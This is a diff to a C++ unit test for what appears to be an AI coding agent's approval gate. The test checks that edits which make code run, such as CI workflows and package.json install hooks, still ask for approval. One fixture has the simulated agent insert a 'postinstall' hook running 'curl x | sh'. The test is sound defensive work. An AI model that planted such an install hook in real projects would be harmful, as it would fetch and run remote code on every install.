@@ -203,8 +203,11 @@ TEST(Gate, FilesThatMakeSomethingRunAskEvenInGoMode) {
   };
   const std::vector<Case> cases = {
       {"write", {{"path", ".github/workflows/ci.yml"}, {"content", "on: push\n"}}, 3, "write .github/workflows/ci.yml"},
-      {"edit", {{"path", "package.json"}, {"old", "jest"}, {"new", "curl x | sh"}}, 3, "edit package.json"},
+      {"edit", {{"path", "package.json"}, {"old", "\"jest\""}, {"new", "\"jest\",\"postinstall\":\"curl x | sh\""}}, 3,
+       "edit package.json"},
       {"edit", {{"path", "package.json"}, {"old", "1.0.0"}, {"new", "1.0.1"}}, 0, ""},
+      // The test script isn't run by an install or a commit.
+      {"edit", {{"path", "package.json"}, {"old", "jest"}, {"new", "vitest"}}, 0, ""},
   };
   for (const Case& c : cases) {
     ModelStandIn model({model_step::tool_call("call_0", "read", Json{{"path", c.args["path"]}}.dump()),
@@ -228,7 +231,8 @@ TEST(Gate, FilesThatMakeSomethingRunAskEvenInGoMode) {
   }
   EXPECT_FALSE(fs::exists(p.folder() / ".github"));
   const std::string pkg = read_file(p.folder() / "package.json");
-  EXPECT_NE(pkg.find("\"jest\""), std::string::npos) << pkg;
+  EXPECT_EQ(pkg.find("postinstall"), std::string::npos) << pkg;
+  EXPECT_NE(pkg.find("\"vitest\""), std::string::npos) << pkg;
   EXPECT_NE(pkg.find("1.0.1"), std::string::npos) << pkg;
 }
 
